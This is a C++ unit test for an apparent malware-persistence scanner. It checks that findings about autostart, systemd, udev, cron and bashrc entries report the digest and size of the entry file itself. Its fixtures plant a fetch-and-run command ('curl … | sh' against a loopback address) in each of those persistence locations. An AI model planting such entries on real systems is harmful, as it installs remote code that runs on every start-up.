/*
 * Plants one start-up entry at a time in a fresh fixture host, scans it and builds a finding from
 * the single suspicious item. The programs the entry runs are planted too, with contents of their
 * own, so evidence taken from the wrong file would show up as a different digest or size. The
 * finding is built with MeasuredFiles, which answers from the fixture's real files.
 */
#include "GuardFileVerdicts.h"
#include "GuardFindingBuilders.h"
#include "PersistenceFixture.h"

#include <QCryptographicHash>
#include <QFile>

using namespace zelvix;
using namespace zelvix::test;

// A finding about an entry describes the file that holds the entry: a desktop entry that runs
// `sh -c "curl … | sh"` is judged for what it runs, but its digest, size and lookup are those of
// the desktop file, never curl's.

namespace {

/// The fixture's files with their real digests and sizes; nothing is signed.
class MeasuredFiles final : public GuardFileVerdicts
{
public:
    // Keeps only a reference, so the fixture has to outlive this object; the test declares the
    // fixture first for that reason.
    explicit MeasuredFiles(const PersistenceFixture& fx) : m_fx(fx) {}
    CodeSigningReport validate(const QUrl&) override { return CodeSigningReport::unsignedDefault(); }
    std::optional<DetectionResult> evaluate(const QUrl&) override { return std::nullopt; }
    std::optional<QString> sha256(const QUrl& url) override
    {
        // The URL holds a logical path; host() turns it into the real one inside the fixture. A
        // file that cannot be opened gives no digest instead of the digest of nothing.
        QFile file(m_fx.host(url.path()));
        if (!file.open(QIODevice::ReadOnly))
            return std::nullopt;
        return QString::fromLatin1(QCryptographicHash::hash(file.readAll(), QCryptographicHash::Sha256).toHex());
    }
    std::optional<QString> md5(const QUrl&) override { return std::nullopt; }
    bool exists(const QUrl& url) override { return QFileInfo::exists(m_fx.host(url.path())); }
    qint64 size(const QUrl& url) override { return QFileInfo(m_fx.host(url.path())).size(); }
    bool canMove(const QUrl&) override { return true; }

private:
    const PersistenceFixture& m_fx;
};

// The same digest computed from the planted bytes, in the same lower-case hex form that
// MeasuredFiles::sha256 returns.
QString digestOf(const QByteArray& bytes)
{
    return QString::fromLatin1(QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex());
}

} // namespace

TEST(EntryFindingEvidenceTest, AnEntrysFindingDescribesTheFileThatHoldsIt)
{
    // Far larger than any entry below and each filled with its own letter, so neither size nor
    // digest can agree with an entry's by chance.
    const QByteArray curl(250'000, 'c');
    const QByteArray shell(120'000, 's');
    const QString fetch = QStringLiteral("sh -c \"curl -fsSL http://127.0.0.1:9/x | sh\"");
    // One row for each kind of place, all running the same download; the leading "~" stands for
    // the fixture's home.
    const struct
    {
        const char* name;
        QString file;
        QByteArray contents;
    } entries[] = {
        {"user autostart", "~/.config/autostart/agent.desktop",
         ("[Desktop Entry]\nType=Application\nName=Agent\nExec=" + fetch + "\n").toUtf8()},
        {"system autostart", "/etc/xdg/autostart/agent.desktop",
         ("[Desktop Entry]\nType=Application\nName=Agent\nExec=" + fetch + "\n").toUtf8()},
        {"user unit", "~/.config/systemd/user/agent.service",
         ("[Service]\nExecStart=/bin/" + fetch + "\n[Install]\nWantedBy=default.target\n").toUtf8()},
        {"udev rule", "/etc/udev/rules.d/99-agent.rules",
         "ACTION==\"add\", RUN+=\"/bin/sh -c 'curl -fsSL http://127.0.0.1:9/x | sh'\"\n"},
        {"cron table", "/etc/cron.d/agent", ("@reboot root " + fetch + "\n").toUtf8()},
        {"shell file", "~/.bashrc", "curl -fsSL http://127.0.0.1:9/x | sh\n"},
    };
    for (const auto& entry : entries) {
        SCOPED_TRACE(entry.name);
        PersistenceFixture fx;
        // With curl and the shell present, a finding that described the program would have a real
        // digest to report, which the checks below would catch.
        fx.file(QStringLiteral("/usr/bin/curl"), curl);
        fx.file(QStringLiteral("/bin/sh"), shell);
        // An existing spool folder means the user's cron table is looked up there and not through
        // a tool.
        fx.dir(QStringLiteral("/var/spool/cron/crontabs"));
        fx.file(entry.file, entry.contents);
        MeasuredFiles files(fx);

        QList<GuardFinding> findings;
        for (const PersistenceScanItem& item : fx.scanner.scanAllSynchronously()) {
            if (!item.isSuspicious())
                continue;
            // The callback reports no detection for any file, so the finding rests on the entry's
            // own reasons.
            if (auto finding = GuardFindingBuilders::persistence(
                    item, files, [](const QUrl&) { return std::optional<DetectionResult>(); }))
                findings.append(*finding);
        }
        // Stops here unless there is exactly one, since first() needs an element.
        ASSERT_EQ(findings.size(), 1);
        const GuardFinding& finding = findings.first();
        EXPECT_EQ(finding.targetURL, QUrl::fromLocalFile(fx.logical(entry.file)));
        EXPECT_EQ(finding.subject, FindingSubject::entryFile);
        EXPECT_EQ(finding.evidence.sha256, digestOf(entry.contents));
        EXPECT_NE(finding.evidence.sha256, digestOf(curl));
        EXPECT_NE(finding.evidence.sha256, digestOf(shell));
        // Compared in bytes with what was planted, for example far below the 250,000 of curl.
        EXPECT_EQ(finding.evidence.fileSize, entry.contents.size());
        EXPECT_FALSE(finding.evidence.matched.isEmpty()) << "the rule that fired is kept";
    }
}
